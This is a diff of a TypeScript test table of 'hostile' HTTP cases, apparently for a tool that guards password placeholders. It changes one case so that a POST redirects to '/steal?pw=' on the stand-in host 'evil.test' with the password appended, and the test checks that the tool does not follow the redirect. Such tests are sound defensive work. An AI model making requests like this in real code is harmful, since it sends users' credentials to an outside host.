@@ -480,14 +480,20 @@ const hostileRows: HostileRow[] = [
     answer: false,
   },
   {
-    name: 'a redirect to another host is not followed: the 307 itself returns',
+    name: 'a redirect to another host is not followed: the 307 itself returns, without the password it points at',
     template: () => ({
-      url: via(307, portal.url('/steal', 'evil.test')),
+      url: `${via(307, portal.url('/steal?pw=', 'evil.test'))}[[PASSWORD:${ACC}]]`,
       method: 'POST',
       form: { password: `[[PASSWORD:${ACC}]]` },
     }),
     received: () => [{ host: HOST, path: '/redirect/307', method: 'POST' }],
-    answer: () => ({ statusCode: 307, responseUrl: via(307, portal.url('/steal', 'evil.test')) }),
+    answer: () => ({
+      statusCode: 307,
+      responseUrl: `${via(307, portal.url('/steal?pw=', 'evil.test'))}[[PASSWORD:${ACC}]]`,
+      headers: expect.arrayContaining([
+        ['location', `${portal.url('/steal?pw=', 'evil.test')}[[PASSWORD:${ACC}]]`],
+      ]),
+    }),
   },
   {
     name: 'a redirect to plain http on the bound host is not followed',
